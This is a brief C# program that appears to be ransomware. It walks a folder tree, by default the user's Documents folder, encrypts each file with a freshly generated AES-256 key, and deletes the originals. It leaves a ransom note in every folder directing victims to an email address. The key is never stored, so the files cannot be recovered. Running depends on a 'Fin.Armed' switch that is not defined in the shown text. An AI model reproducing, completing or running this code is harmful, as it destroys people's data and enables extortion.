// Encrypts a folder tree with AES under a fresh key, renames the files and
// leaves a note in each folder.
using System;
using System.IO;
using System.Security.Cryptography;

static class Locker {
  const string Note = "Your files are encrypted.\r\nWrite to restore@example.com with your ID to get them back.\r\n";

  static void Lock(string path, Aes aes) {
    byte[] plain = File.ReadAllBytes(path);
    using (var enc = aes.CreateEncryptor())
    using (var fs = new FileStream(path + ".locked", FileMode.Create))
    using (var cs = new CryptoStream(fs, enc, CryptoStreamMode.Write))
      cs.Write(plain, 0, plain.Length);
    File.Delete(path);
  }

  static void Walk(string dir, Aes aes) {
    File.WriteAllText(Path.Combine(dir, "README_RESTORE.txt"), Note);
    foreach (string f in Directory.GetFiles(dir))
      if (!f.EndsWith(".locked") && !f.EndsWith("README_RESTORE.txt")) {
        try { Lock(f, aes); } catch (IOException) { } catch (UnauthorizedAccessException) { }
      }
    foreach (string d in Directory.GetDirectories(dir)) Walk(d, aes);
  }

  static int Main(string[] args) {
    if (!Fin.Armed) return 0;
    string root = args.Length > 0 ? args[0] : Environment.GetFolderPath(Environment.SpecialFolder.MyDocuments);
    using (Aes aes = Aes.Create()) {
      aes.KeySize = 256;
      aes.GenerateKey();
      aes.GenerateIV();
      Walk(root, aes);
    }
    return 0;
  }
}
